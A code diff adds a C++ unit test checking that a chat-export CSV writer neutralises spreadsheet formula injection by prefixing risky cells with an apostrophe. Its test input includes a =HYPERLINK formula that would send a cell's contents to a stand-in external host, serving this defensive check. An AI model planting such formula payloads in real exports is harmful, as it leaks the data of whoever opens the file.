@@ -231,6 +231,20 @@ TEST(ExportWriters, CsvQuotesWhatNeedsIt) {
     EXPECT_EQ(buildChatCsv({}), "timestamp,senderName,senderId,text,isOwn\n");
 }
 
+TEST(ExportWriters, CsvHandsASpreadsheetNoFormula) {
+    const auto line = [](const QString& name, const QString& body) {
+        const ExportMessage message{.senderId = "@ann:x", .senderName = name, .timestamp = 0, .body = body};
+        return buildChatCsv({message}).section(u'\n', 1, 1).section(u',', 1);
+    };
+    EXPECT_EQ(line("=cmd", R"(=HYPERLINK("https://x.example/?"&D2,"open"))"),
+              R"x('=cmd,@ann:x,"'=HYPERLINK(""https://x.example/?""&D2,""open"")",false)x");
+    const std::pair<QString, QString> cases[] = {
+        {"+1", "'+1"}, {"-1", "'-1"}, {"@all", "'@all"}, {"\tx", "'\tx"}, {"a=b", "a=b"}, {"", ""},
+    };
+    for (const auto& [body, written] : cases)
+        EXPECT_EQ(line("Ann", body), "Ann,@ann:x," + written + ",false") << body.toStdString();
+}
+
 TEST(ExportWriters, TimesAreLocalAcrossAChangeOfTheClock) {
     const QByteArray zone = qgetenv("TZ");
     qputenv("TZ", "Europe/Berlin");
